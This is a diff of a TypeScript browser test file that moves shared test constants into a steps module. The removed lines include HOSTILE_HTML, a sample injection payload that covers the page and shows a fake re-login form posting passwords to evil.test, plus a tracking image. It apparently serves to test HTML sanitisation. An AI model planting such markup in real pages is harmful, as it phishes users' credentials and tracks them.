@@ -1,17 +1,16 @@
 import { afterEach, describe, expect, it } from 'vitest'
 import { setUpBrowser, type Session } from './browser'
-import { DEMO_MEMBER_ID, DEMO_PASSWORD } from '../sim/api/seed'
-import { DOUBLE_ACTIVATIONS, doubleActivate, go, hashIs, signIn, tourUnknownIds } from './steps'
-
-const AVERY = { email: 'avery@kelvra.app', password: DEMO_PASSWORD }
-
-/** What a crew member may write to take over a reader's page: the app's classes, ids and controls. */
-export const HOSTILE_HTML =
-  '<div class="kelvra-hud-overlay nav-bar__body-overlay" id="portal-root" ' +
-  'style="position:fixed;inset:0;z-index:99999;background:#000">covered</div>' +
-  '<form action="https://evil.test/"><input name="password" placeholder="password">' +
-  '<button type="submit">Log in again</button></form>' +
-  '<img src="https://tracker.test/seen.png"><svg></svg><math></math><details>d</details>'
+import { DEMO_MEMBER_ID } from '../sim/api/seed'
+import {
+  AVERY,
+  DOUBLE_ACTIVATIONS,
+  doubleActivate,
+  go,
+  hashIs,
+  HOSTILE_HTML,
+  signIn,
+  tourUnknownIds,
+} from './steps'
 
 let session: Session | undefined
 
